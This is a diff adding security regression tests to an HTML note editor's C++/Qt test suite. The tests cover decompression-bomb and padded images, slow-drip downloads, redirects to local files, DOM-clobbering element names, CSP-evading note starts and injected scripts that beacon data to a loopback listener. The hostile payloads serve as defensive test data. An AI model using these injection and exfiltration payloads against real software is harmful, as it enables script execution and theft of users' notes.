@@ -2,6 +2,7 @@
 // a stored note by its entry URL with the page scripts, and the editing commands, keys and
 // page barriers through our own page scripts.
 #include "HtmlEditTestEnv.h"
+#include "PictureServer.h"
 
 #include "core/HtmlUtils.h"
 #include "htmledit/AppWebResource.h"
@@ -13,6 +14,7 @@
 #include "testsupport/LogCapture.h"
 #include "widgets/QMainWndBase.h"
 #include "widgets/QMsgBox.h"
+#include "widgets/TempValueChange.h"
 #include "widgets/UiResponder.h"
 
 #include <QApplication>
@@ -30,6 +32,7 @@
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QTextCodec>
 #include <QUrlQuery>
 #include <QWebElement>
 #include <QWebFrame>
@@ -158,6 +161,24 @@ protected:
                .arg(QLatin1String(pszId), bSelect ? QString() : QStringLiteral("r.collapse(true);")));
     }
     QString body() { return js(QStringLiteral("document.body.innerHTML")).toString(); }
+    // Pastes the fragment into #d of a new note, answers "yes" to the download question and
+    // waits for the message that ends the downloads: false when it did not come.
+    bool pasteWithDownloads(const QString& sFragment, _CUiResponder::_CShown& xMessage)
+    {
+        if (!open(QStringLiteral("<html><body><div id='d'>x</div></body></html>")))
+            return false;
+        caretIn("#d");
+        _CUiResponder::_CScope xScope;
+        _CUiResponder::push(_CUiResponder::_CAnswer::button(QMsgBox::BtnYes));
+        _CUiResponder::push(_CUiResponder::_CAnswer::button(QMsgBox::BtnOK));
+        QMimeData xMime;
+        xMime.setHtml(sFragment);
+        if (!pEdit->insertMimeData(&xMime, QStringLiteral("htm")) ||
+            !QTest::qWaitFor([&]() { return _CUiResponder::shown().size() == 2; }, 20000))
+            return false;
+        xMessage = _CUiResponder::shown().at(1);
+        return true;
+    }
 
     QTemporaryDir xDir;
     _CDbPtr pDb;
@@ -739,6 +760,123 @@ TEST_F(HtmlEdit, PastedRemoteImagesAreDownloadedAfterThePrompt)
         [&]() { return js(QStringLiteral("document.querySelector('#d img').naturalWidth")).toInt() == 7; }));
 }
 
+namespace {
+// The sources of the pasted pictures in #d that are data URLs, and those that are not.
+QString pastedSources(QHtmlEditQwk* pEdit, bool bData)
+{
+    return pEdit->page()
+        ->mainFrame()
+        ->evaluateJavaScript(
+            QStringLiteral("Array.prototype.filter.call(document.querySelectorAll('#d img'), function (x) {"
+                           " return /^data:/.test(x.getAttribute('src')) === %1; })"
+                           ".map(function (x) { return x.getAttribute('src').substring(0, 40); }).join(' ')")
+                .arg(bData ? QStringLiteral("true") : QStringLiteral("false")))
+        .toString();
+}
+} // namespace
+
+// One paste has one budget for its pictures: six of 300 KB (a valid PNG and zeros after
+// its end) with a budget of 1 MiB and two downloads at once. The program never has more than
+// two running, stops at the budget (the last ones are not even asked for), embeds those that
+// came as one step (one undo takes them all back) and tells the rest in one message.
+TEST_F(HtmlEdit, OnePastesPicturesHaveOneBudget)
+{
+    QHtmlEditQwk::_CPasteDownloadLimits xLimits;
+    xLimits.nAtOnce = 2;
+    xLimits.nTotal = 1024 * 1024;
+    _CTempValueChange<QHtmlEditQwk::_CPasteDownloadLimits> xScopeLimits(&QHtmlEditQwk::s_xPasteDownloadLimits,
+                                                                        xLimits);
+    _CPictureServer xServer;
+    ASSERT_TRUE(xServer.isListening());
+    _CPictureServer::_CAnswer xPicture;
+    xPicture.xBody = imageBytes(400, 400) + QByteArray(300 * 1024, '\0');
+    QString sFragment;
+    for (char c = 'a'; c <= 'f'; ++c) {
+        const QString sPath = QStringLiteral("/%1.png").arg(QLatin1Char(c));
+        xServer.answer(sPath, xPicture);
+        sFragment += QStringLiteral("<img src='%1'>").arg(xServer.url(sPath));
+    }
+    _CUiResponder::_CShown xWarning;
+    ASSERT_TRUE(pasteWithDownloads(sFragment, xWarning));
+    EXPECT_EQ(xWarning.sKind, QStringLiteral("Warning"));
+    const int nRefused = xWarning.text().count(QStringLiteral("[past the paste's 1.0 MiB of pictures]"));
+    const QStringList vData = pastedSources(pEdit.get(), true).split(QLatin1Char(' '), Qt::SkipEmptyParts);
+    EXPECT_GE(vData.size(), 1);
+    EXPECT_LE(vData.size(), 3); // 300 KB each within 1 MiB
+    EXPECT_EQ(vData.size() + nRefused, 6) << xWarning.text().toStdString();
+    EXPECT_EQ(pastedSources(pEdit.get(), false).count(QStringLiteral("http://127.0.0.1")), nRefused);
+    EXPECT_LE(xServer.m_nProgramMaxOpen, 2);
+    EXPECT_LT(xServer.m_vRequests.filter(QStringLiteral("program ")).size(), 6)
+        << xServer.m_vRequests.join(QLatin1Char(' ')).toStdString();
+    pEdit->_undo();
+    EXPECT_TRUE(pastedSources(pEdit.get(), true).isEmpty());
+    EXPECT_EQ(pastedSources(pEdit.get(), false).count(QStringLiteral("http://127.0.0.1")), 6);
+}
+
+// Each pasted picture has its own end: a body that drips a byte every 100 ms is cut at the
+// deadline (half a second here), a redirect to a local file or to the loopback is not
+// followed, a small picture with megabytes after it and one declaring 20000 x 20000 pixels
+// are refused. They keep their web addresses and one message tells each with its reason;
+// the good picture of the same paste is embedded.
+TEST_F(HtmlEdit, EachPastedPictureEndsWithinItsDeadlineAndBounds)
+{
+    QHtmlEditQwk::_CPasteDownloadLimits xLimits;
+    xLimits.nDeadlineMs = 500;
+    _CTempValueChange<QHtmlEditQwk::_CPasteDownloadLimits> xScopeLimits(&QHtmlEditQwk::s_xPasteDownloadLimits,
+                                                                        xLimits);
+    _CPictureServer xServer;
+    ASSERT_TRUE(xServer.isListening());
+    const std::string sBomb = tarnel_test::pngDeclaring(20000, 20000);
+    _CPictureServer::_CAnswer xDrip, xToFile, xToLoop, xTarget, xPadded, xBomb, xOk;
+    xDrip.xBody = imageBytes(5, 5);
+    xDrip.nLength = 1024 * 1024;
+    xDrip.nFirst = 16;
+    xDrip.nDripMs = 100;
+    xToFile.xStatus = xToLoop.xStatus = "302 Found";
+    xToFile.xType = xToLoop.xType = "text/html";
+    xToFile.xHeaders = "Location: file:///etc/hostname\r\n";
+    xToLoop.xHeaders = "Location: " + xServer.url(QStringLiteral("/target.png")).toLatin1() + "\r\n";
+    xTarget.xBody = imageBytes(4, 4);
+    xPadded.xBody = imageBytes(3, 2) + QByteArray(3 * 1024 * 1024, '\0');
+    xBomb.xBody = QByteArray(sBomb.data(), int(sBomb.size()));
+    xOk.xBody = imageBytes(6, 2);
+    const struct
+    {
+        const char* pszPath;
+        const _CPictureServer::_CAnswer& x;
+        const char* pszReason; // in the message; null: embedded
+    } vCases[] = {
+        {"/drip.png", xDrip, "[not done within 0.5 s]"},
+        {"/tofile.png", xToFile, "[redirected, not followed]"},
+        {"/toloop.png", xToLoop, "[redirected, not followed]"},
+        {"/padded.png", xPadded, "[Image refused, its data runs past what its declared size takes]"},
+        {"/bomb.png", xBomb, "[Image refused, its declared size is past the limit]"},
+        {"/ok.png", xOk, nullptr},
+    };
+    xServer.answer(QStringLiteral("/target.png"), xTarget);
+    QString sFragment;
+    for (const auto& c : vCases) {
+        xServer.answer(QLatin1String(c.pszPath), c.x);
+        sFragment += QStringLiteral("<img src='%1'>").arg(xServer.url(QLatin1String(c.pszPath)));
+    }
+    _CUiResponder::_CShown xWarning;
+    ASSERT_TRUE(pasteWithDownloads(sFragment, xWarning));
+    const QStringList vLines = xWarning.vLines;
+    for (const auto& c : vCases) {
+        const QString sUrl = xServer.url(QLatin1String(c.pszPath));
+        const QStringList vTold = vLines.filter(sUrl);
+        if (c.pszReason) {
+            ASSERT_EQ(vTold.size(), 1) << c.pszPath << ": " << vLines.join(QLatin1Char('\n')).toStdString();
+            EXPECT_TRUE(vTold.at(0).endsWith(QLatin1String(c.pszReason))) << vTold.at(0).toStdString();
+            EXPECT_TRUE(pastedSources(pEdit.get(), false).contains(sUrl.left(40))) << c.pszPath;
+        } else {
+            EXPECT_TRUE(vTold.isEmpty()) << c.pszPath;
+        }
+    }
+    EXPECT_EQ(pastedSources(pEdit.get(), true).split(QLatin1Char(' '), Qt::SkipEmptyParts).size(), 1);
+    EXPECT_FALSE(xServer.m_vRequests.contains(QStringLiteral("program /target.png")));
+}
+
 // A stored page that tries everything a page of someone else's database could: a script as
 // its first element, a script file, inline handlers, a frame and an object, each sending what
 // it finds to a listener. None of it runs; the page's body shows, its remote image still
@@ -875,6 +1013,66 @@ TEST_F(HtmlEdit, TheBridgeRunsNoCommandForAPage)
     EXPECT_FALSE(body().contains(QStringLiteral("clipboard secret")));
 }
 
+// The page writes only the properties its scripts report (the caret's format, the margins,
+// what lies under the pointer for the context menu), in any letter case; none of the
+// program's own (loaded, dirty, empty, read-only, initialised, selection, link in context)
+// nor a key of its own making. Its dirty report counts only while the document is edited.
+TEST_F(HtmlEdit, ThePageWritesOnlyItsOwnProperties)
+{
+    ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>x</p></body></html>")));
+    pEdit->setReadonly(true);
+    ASSERT_TRUE(pEdit->isReadonly());
+    const QVariantMap mBefore{
+        {QStringLiteral("bDomDirty"), pEdit->_property(QStringLiteral("bDomDirty"))},
+        {QStringLiteral("bDomEmpty"), pEdit->_property(QStringLiteral("bDomEmpty"))},
+        {QStringLiteral("bDomReadonly"), pEdit->_property(QStringLiteral("bDomReadonly"))},
+        {QStringLiteral("bDomLoaded"), pEdit->_property(QStringLiteral("bDomLoaded"))},
+        {QStringLiteral("bInitCompleted"), pEdit->_property(QStringLiteral("bInitCompleted"))},
+        {QStringLiteral("bHasSelection"), pEdit->_property(QStringLiteral("bHasSelection"))},
+        {QStringLiteral("sLinkInContext"), pEdit->_property(QStringLiteral("sLinkInContext"))}};
+    QString sScript;
+    for (auto it = mBefore.begin(); it != mBefore.end(); ++it)
+        sScript += QStringLiteral("kvx.setProperty('%1', %2);")
+                       .arg(it.key(), it.key().startsWith(QLatin1Char('s'))
+                                          ? QStringLiteral("'file:///etc/passwd'")
+                                          : QStringLiteral("!%1").arg(it.value().toBool()));
+    pEdit->jsEval(sScript +
+                  QStringLiteral("kvx.setProperty('sOwnKey', 'v'); kvx.setProperty('FONTNAME', 'Serif');"
+                                 "kvx.setProperty('doc/top', '7px'); kvx.notifyDomDirty(true);"));
+    for (auto it = mBefore.begin(); it != mBefore.end(); ++it)
+        EXPECT_EQ(pEdit->_property(it.key()), it.value()) << it.key().toStdString();
+    EXPECT_FALSE(pEdit->_hasProperty(QStringLiteral("sOwnKey")));
+    EXPECT_EQ(pEdit->fontFamily(), QStringLiteral("Serif"));
+    EXPECT_EQ(pEdit->getDocumentMargin(QStringLiteral("top")), QStringLiteral("7px"));
+    EXPECT_FALSE(pEdit->isDirty());
+    pEdit->setReadonly(false);
+    pEdit->jsEval(QStringLiteral("kvx.notifyDomDirty(true);"));
+    EXPECT_TRUE(pEdit->isDirty());
+}
+
+// An HTML note whose elements are named as properties of the document the page scripts
+// read to save it ("documentElement", "doctype"; it was saved as the image alone), or whose
+// form controls are named as properties of their form, is still saved whole, edits included.
+TEST_F(HtmlEdit, ANotesNamedElementsDoNotChangeItsSavedForm)
+{
+    ASSERT_TRUE(open(QStringLiteral(
+        "<!DOCTYPE html><html><body><p id='p'>Body text</p>"
+        "<img name='documentElement' src='x.png'><form name='doctype'></form>"
+        "<form class='f'><input name='nodeType'><input name='firstChild'><input name='nextSibling'>"
+        "<input name='tagName'><input name='attributes'><input name='parentNode'><b>in form</b></form>"
+        "<p>Tail</p></body></html>")));
+    pEdit->setReadonly(false);
+    caretIn("#p");
+    QTest::keyClicks(pEdit.get(), QStringLiteral("Typed "));
+    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDirty(); }));
+    const QString sSaved = pEdit->toHtmlText();
+    EXPECT_TRUE(sSaved.startsWith(QStringLiteral("<!DOCTYPE html>"))) << sSaved.toStdString();
+    for (const char* psz :
+         {"Typed Body text", "Tail", "name=\"documentElement\"", "name=\"doctype\"", "<form class=\"f\">",
+          "name=\"nodeType\"", "name=\"parentNode\"", "<b>in form</b>"})
+        EXPECT_TRUE(sSaved.contains(QLatin1String(psz))) << psz << "\n" << sSaved.toStdString();
+}
+
 // The local files a page may show: nothing because the database names it (a variable "/",
 // the database's own folder); the page's own entries and the program's files still come.
 TEST_F(HtmlEdit, NoLocalFileThroughTheDatabasesOwnFolderOrVariables)
@@ -918,10 +1116,12 @@ TEST_F(HtmlEdit, NoLocalFileThroughTheDatabasesOwnFolderOrVariables)
 
 // Note starts the engine's parser reads as a whole comment ("<!-->", "<!--->", one ended by
 // "--!>"), an unclosed comment, a processing instruction, a markup declaration, behind
-// byte-order marks or after a document type: the script that follows never runs, in an HTML
-// note or a rich-text note opened in the editor; it reads no other note and sends nothing
-// to the listener. The note still shows. Even a script that ran could not read the other
-// note: the policy allows no request of a script.
+// byte-order marks or after a document type (one whose quoted identifier holds ">" or "<",
+// or is left open), with NUL bytes, a charset meta naming another encoding, an XML
+// declaration, "<plaintext>", and all of them in UTF-16 and UTF-32 behind their marks: the
+// script that follows never runs, in an HTML note or a rich-text note opened in the editor; it reads no other
+// note and sends nothing to the listener. The note still shows. Even a script that ran could not read the
+// other note: the policy allows no request of a script.
 TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
 {
     _CLoopbackRecorder xSink;
@@ -953,7 +1153,28 @@ TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
         {"byte-order mark", kBom + "<!-->", true},
         {"two byte-order marks", kBom + kBom + "<!-->", true},
         {"document type, then an empty comment", "<!DOCTYPE html><!-->", true},
+        {"document type with a quoted \">\"", "<!DOCTYPE html PUBLIC \"-//a>b\" \"c\">", true},
+        {"document type with a quoted \"<\"", "<!DOCTYPE html SYSTEM 'x<y'>", true},
+        {"document type left open", "<!DOCTYPE html PUBLIC \"-//x", false},
+        {"a NUL byte", QByteArray("\0<!-->", 6), true},
+        {"a NUL byte in the comment", QByteArray("<!-\0->", 6), true},
+        {"a charset meta", "<meta charset=\"utf-16\">", true},
+        {"a charset meta of UTF-7", "<meta http-equiv=\"Content-Type\" content=\"text/html; charset=utf-7\">",
+         true},
+        {"an XML declaration", "<?xml version=\"1.0\" encoding=\"utf-16\"?>", true},
+        {"plaintext", "<plaintext>", false},
         {"nothing", "", true},
+    };
+    // The same starts in the wide encodings, behind their byte-order marks.
+    const struct
+    {
+        const char* pszCodec;
+        QByteArray xMark;
+    } vWide[] = {
+        {"UTF-16LE", QByteArray("\xFF\xFE", 2)},
+        {"UTF-16BE", QByteArray("\xFE\xFF", 2)},
+        {"UTF-32LE", QByteArray("\xFF\xFE\0\0", 4)},
+        {"UTF-32BE", QByteArray("\0\0\xFE\xFF", 4)},
     };
     tarnel_test::LogCapture xLog;
     for (const char* pszName : {"_~_~_notes.html", "_~_~_notes.qrich"}) {
@@ -968,6 +1189,17 @@ TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
             if (c.bMet) {
                 EXPECT_GT(xLog.count(QStringLiteral("Content Security Policy")), nRefused);
             }
+        }
+    }
+    for (const auto& w : vWide) {
+        for (const auto& c : vStarts) {
+            SCOPED_TRACE(std::string(w.pszCodec) + ": " + c.pszName);
+            const QByteArray xNote = c.xStart + xScript + xBody;
+            const QString sNote = QString::fromUtf8(xNote.constData(), xNote.size());
+            ASSERT_TRUE(openBytes(w.xMark + QTextCodec::codecForName(w.pszCodec)->fromUnicode(sNote),
+                                  QStringLiteral("_~_~_notes.html")));
+            EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
         }
     }
     // As if a script had run anyway: its request for the other note is refused too.
@@ -1067,6 +1299,54 @@ TEST_F(HtmlEdit, NoPictureBombByAnyName)
     EXPECT_EQ(xLog.count(QStringLiteral("Inlined image refused")), 4);
 }
 
+// Remote pictures of a received note reach the engine only through the program's checks:
+// a PNG of 389 KB declaring 20000 x 20000, of which the server sends the first 4 KB and
+// then waits, is refused by its header (the program breaks the connection off, so nothing
+// waits for or decodes the rest), as is a small picture whose data runs on for megabytes;
+// both show as refused pictures do. A picture within the bounds shows.
+TEST_F(HtmlEdit, RemotePicturesOfANoteAreCheckedOnTheirWay)
+{
+    _CPictureServer xServer;
+    ASSERT_TRUE(xServer.isListening());
+    const std::string sBomb = tarnel_test::pngOfZeros(20000, 20000);
+    _CPictureServer::_CAnswer xBomb;
+    xBomb.xBody = QByteArray(sBomb.data(), int(sBomb.size()));
+    xBomb.nFirst = 4096;
+    xServer.answer(QStringLiteral("/bomb.png"), xBomb);
+    _CPictureServer::_CAnswer xPadded;
+    xPadded.xBody = imageBytes(3, 2) + QByteArray(3 * 1024 * 1024, '\0');
+    xPadded.nFirst = 2 * 1024 * 1024;
+    xServer.answer(QStringLiteral("/padded.png"), xPadded);
+    _CPictureServer::_CAnswer xOk;
+    xOk.xBody = imageBytes(7, 3);
+    xServer.answer(QStringLiteral("/ok.png"), xOk);
+    tarnel_test::LogCapture xLog;
+    ASSERT_TRUE(
+        open(QStringLiteral("<html><body><img id='b' src='%1'><img id='p' src='%2'><img id='o' src='%3'>"
+                            "</body></html>")
+                 .arg(xServer.url(QStringLiteral("/bomb.png")), xServer.url(QStringLiteral("/padded.png")),
+                      xServer.url(QStringLiteral("/ok.png")))));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() { return js(QStringLiteral("document.getElementById('o').naturalWidth")).toInt() == 7; },
+        15000));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() {
+            return xServer.m_vBrokenOff.contains(QStringLiteral("/bomb.png")) &&
+                   xServer.m_vBrokenOff.contains(QStringLiteral("/padded.png"));
+        },
+        15000))
+        << xServer.m_vBrokenOff.join(QLatin1Char(' ')).toStdString();
+    for (const char* psz : {"b", "p"}) {
+        const QString sImg = QStringLiteral("document.getElementById('%1')").arg(QLatin1String(psz));
+        EXPECT_TRUE(QTest::qWaitFor([&]() { return js(sImg + QStringLiteral(".complete")).toBool(); }, 15000))
+            << psz;
+        EXPECT_EQ(js(sImg + QStringLiteral(".naturalWidth")).toInt(), 0) << psz;
+    }
+    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its declared size is past the limit:")), 1);
+    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its data runs past what its declared size takes:")),
+              1);
+}
+
 // The links the commands follow are read by the program: a page's setProperty of
 // "sLinkInContext" or "sLinkInSelection" changes nothing; the link at the caret and the one
 // right-clicked count. An Enter is good for the link at the caret only.
@@ -1134,8 +1414,9 @@ TEST_F(HtmlEdit, TheUsersLinkIsReadByTheProgram)
 // A page's history.pushState: the engine refuses another host or path (the picker's
 // address), and one that only adds the picker's query moves the frame's URL along, yet the
 // page stays what it is to the program, which checks the frame's host and tag before it
-// runs an internal command. A reload of a URL the page pushed the raw-file flag onto comes
-// as text, without the bridge, so the note's script does not run then either.
+// runs an internal command; reloaded there, it is the note under the policy. A reload of a
+// URL the page pushed the raw-file flag onto comes as text, without the bridge, so the
+// note's script does not run then either.
 TEST_F(HtmlEdit, PushStateDoesNotMakeANoteTheProgramsPage)
 {
     ASSERT_TRUE(open(QStringLiteral("<html><body><p>x</p><script>window.g_bRan=1;</script></body></html>")));
@@ -1143,12 +1424,13 @@ TEST_F(HtmlEdit, PushStateDoesNotMakeANoteTheProgramsPage)
     tarnel_test::LogCapture xLog;
     for (const QString& sTo : {CAppWebResource::appResLink(CAppWebResource::s_sDocFmtPicker),
                                QStringLiteral("file://appres/?id=document-format-picker"),
-                               QStringLiteral("/appres/?id=document-format-picker")}) {
+                               QStringLiteral("/appres/?id=document-format-picker"),
+                               QStringLiteral("kvx://appres/scripts/misc/docfmtpicker.html")}) {
         pEdit->jsEval(QStringLiteral("history.pushState({}, '', '%1');").arg(sTo));
         EXPECT_EQ(js(QStringLiteral("location.href")).toString(), xNote.toString()) << sTo.toStdString();
         EXPECT_EQ(pEdit->url(), xNote) << sTo.toStdString();
     }
-    EXPECT_EQ(xLog.count(QStringLiteral("SecurityError")), 3);
+    EXPECT_EQ(xLog.count(QStringLiteral("SecurityError")), 4);
     pEdit->jsEval(QStringLiteral("history.pushState({}, '', '?id=document-format-picker');"));
     EXPECT_TRUE(js(QStringLiteral("location.href"))
                     .toString()
@@ -1156,6 +1438,13 @@ TEST_F(HtmlEdit, PushStateDoesNotMakeANoteTheProgramsPage)
     EXPECT_EQ(pEdit->url().host(), xNote.host());
     EXPECT_FALSE(QHtmlEditQwk::isProgramPageUrl(pEdit->url()));
     EXPECT_TRUE(CAppWebResource::appResTag(pEdit->url()).isEmpty());
+    // Reloaded there, the note is still itself, under the policy: its script does not run.
+    pEdit->_setProperty(QStringLiteral("bDomLoaded"), false);
+    pEdit->reload();
+    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDomLoaded(); }));
+    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+    EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("object"));
+    EXPECT_EQ(pEdit->url().host(), xNote.host());
 
     pEdit->jsEval(QStringLiteral("history.pushState({}, '', '?rawfile=1');"));
     ASSERT_TRUE(CAppWebResource::isRawFile(pEdit->url()));
@@ -1165,6 +1454,138 @@ TEST_F(HtmlEdit, PushStateDoesNotMakeANoteTheProgramsPage)
     EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("undefined"));
     EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
     EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("window.g_bRan=1"))); // the raw note as text
+}
+
+// A Markdown note whose elements are named as the globals the page's scripts read (two
+// anchors "MathJax", one with a "root" pointing the math loader at an attachment or the
+// network, as the note that ran its attachment with the bridge had it) or as properties of
+// the document they use, as an image, a form, a frame and an anchor: under each math setting,
+// with and without a formula, as the item's note or as an attachment, nothing of the note
+// runs and nothing goes to the listener; the formula still typesets and the page scripts
+// still start. Nor does a script a running script makes run: nothing hands on the nonce.
+TEST_F(HtmlEdit, NoElementOfAMarkdownNoteMakesThePageRunItsScript)
+{
+    _CLoopbackRecorder xSink;
+    ASSERT_TRUE(xSink.isListening());
+    ASSERT_TRUE(putFile(
+        *pDb, sItem + QStringLiteral("/mj.dat"),
+        QStringLiteral("window.g_bRan=1;new Image().src='%1/att?'+typeof kvx;").arg(xSink.base()).toUtf8()));
+    const auto named = [](const QString& sName, const QString& sRoot) {
+        return QStringLiteral(
+                   "<a id=\"%1\"></a><a id=\"%1\" name=\"root\" href=\"%2\">.</a>\n"
+                   "<img name=\"%1\" src=\"x.png\"><form name=\"%1\"><input name=\"root\" value=\"%2\">"
+                   "</form><iframe name=\"%1\"></iframe><a/ID=%1 NAME='%1'>.</a>\n\n")
+            .arg(sName, sRoot);
+    };
+    QString sEveryName;
+    for (const char* psz : {"hljs", "kvxPage", "dom", "kvx", "g_bDoneInitScripts", "createElement",
+                            "getElementsByTagName", "querySelectorAll", "addEventListener", "body", "head",
+                            "documentElement", "write", "getSelection", "Element", "Node"})
+        sEveryName += named(QLatin1String(psz), QStringLiteral("mj.dat?"));
+    const struct
+    {
+        const char* pszCase;
+        QString sNote;
+    } vNotes[] = {
+        {"MathJax at an attachment", named(QStringLiteral("MathJax"), QStringLiteral("mj.dat?"))},
+        {"MathJax at the network", named(QStringLiteral("MathJax"), xSink.base() + QStringLiteral("/net?"))},
+        {"every other name", sEveryName},
+    };
+    const auto typeset = [&]() {
+        return js(QStringLiteral("document.documentElement.querySelectorAll('.MathJax_CHTML').length"))
+                   .toInt() > 0;
+    };
+    const auto started = [&]() {
+        return js(QStringLiteral("window.g_bDoneInitScripts === true && typeof kvx === 'object' && "
+                                 "typeof dom.hasSelection === 'function' && "
+                                 "document.documentElement.querySelector('body').style.display === '' && "
+                                 "!!document.documentElement.querySelector('pre code.hljs')"))
+            .toBool();
+    };
+    for (const char* pszMath : {"", "katex", "mathjax2", "mathjax3"}) {
+        g_xOpt.m_sContentMathRenderers = QLatin1String(*pszMath ? pszMath : "katex");
+        for (const auto& c : vNotes) {
+            for (const char* pszName : {"_~_~_notes.md", "readme.md"}) {
+                if (!*pszMath && QLatin1String(pszName) != QLatin1String("_~_~_notes.md"))
+                    continue;
+                SCOPED_TRACE(std::string(pszMath) + ": " + c.pszCase + " in " + pszName);
+                const QString sMd = QStringLiteral("# Head\n\n%1```cpp\nint x;\n```\n\n%2\n")
+                                        .arg(c.sNote, *pszMath ? QStringLiteral("Math $1$ here") : QString());
+                ASSERT_TRUE(open(sMd, QLatin1String(pszName)));
+                EXPECT_TRUE(QTest::qWaitFor(started));
+                if (*pszMath) {
+                    EXPECT_TRUE(QTest::qWaitFor(typeset, 20000));
+                }
+                EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+                EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
+            }
+        }
+    }
+}
+
+// On a program page (a Markdown note, with its template's scripts allowed by their nonce), a
+// script that runs there gets nothing to run from the script elements it makes: neither an
+// attachment nor its own text. Nothing hands the page's nonce on. Nor does its synchronous
+// request read a sibling note.
+TEST_F(HtmlEdit, ScriptElementsAPageMakesDoNotRun)
+{
+    _CLoopbackRecorder xSink;
+    ASSERT_TRUE(xSink.isListening());
+    ASSERT_TRUE(putFile(
+        *pDb, sItem + QStringLiteral("/mj.dat"),
+        QStringLiteral("window.g_bRan=1;new Image().src='%1/att?'+typeof kvx;").arg(xSink.base()).toUtf8()));
+    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/secret.html"), "<p>Bank PIN 1234</p>"));
+    for (const char* pszNote : {"# Plain\n", "Math $1$ here\n"}) {
+        SCOPED_TRACE(pszNote);
+        ASSERT_TRUE(open(QLatin1String(pszNote), QStringLiteral("_~_~_notes.md")));
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&]() { return js(QStringLiteral("document.body.style.display === ''")).toBool(); }));
+        tarnel_test::LogCapture xLog;
+        pEdit->jsEval(
+            QStringLiteral(
+                "var s=document.createElement('script');s.src='mj.dat';document.head.appendChild(s);"
+                "var "
+                "t=document.createElement('script');t.text='window.g_bRan=2';document.head.appendChild(t);"
+                "var u=document.createElement('script');u.src='%1/net.js';document.head.appendChild(u);")
+                .arg(xSink.base()));
+        EXPECT_TRUE(QTest::qWaitFor([&]() {
+            return xLog.count(QStringLiteral("Content Security Policy")) >= 3;
+        })) << xLog.lines().join(QLatin1Char('\n')).toStdString();
+        EXPECT_EQ(js(QStringLiteral("typeof window.g_bRan")).toString(), QStringLiteral("undefined"));
+        EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
+        const QString sRead = pEdit
+                                  ->jsEval(QStringLiteral(
+                                      "var x=new XMLHttpRequest(),t='';try{x.open('GET','secret.html',false);"
+                                      "x.send();t=x.responseText;}catch(e){t='refused';}t;"))
+                                  .toString();
+        EXPECT_EQ(sRead, QStringLiteral("refused"));
+    }
+}
+
+// The editor's set-up waits for a page whose head is still being read (here a MathJax 3 copy
+// that takes a while and turns out to be none, so the page loads MathJax 2 after it): set up
+// too early it made a body of its own, and the note's body came after it, untouched by the
+// template's scripts and by the editor.
+TEST_F(HtmlEdit, TheSetUpWaitsForAPageStillBeingRead)
+{
+    QTemporaryDir xMj;
+    ASSERT_TRUE(QDir().mkpath(xMj.filePath(QStringLiteral("es5"))));
+    QFile xSlow(xMj.filePath(QStringLiteral("es5/tex-chtml.js")));
+    ASSERT_TRUE(xSlow.open(QIODevice::WriteOnly));
+    xSlow.write("var t = Date.now(); while (Date.now() - t < 1500) {}");
+    xSlow.close();
+    g_xOpt.m_sAppPathMathjax = xMj.path();
+    g_xOpt.m_sContentMathRenderers = QStringLiteral("mathjax3");
+    ASSERT_TRUE(open(QStringLiteral("# Head\n\nMath $1$ here\n"), QStringLiteral("_~_~_notes.md")));
+    g_xOpt.m_sAppPathMathjax.clear();
+    EXPECT_EQ(js(QStringLiteral("document.documentElement.querySelectorAll('body').length")).toInt(), 1);
+    EXPECT_EQ(js(QStringLiteral("document.body.querySelectorAll('h1').length")).toInt(), 1);
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() {
+            return js(QStringLiteral("document.body.querySelectorAll('.MathJax_CHTML').length")).toInt() > 0;
+        },
+        20000));
+    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
 }
 
 #include "QHtmlEditQwk_test.moc"
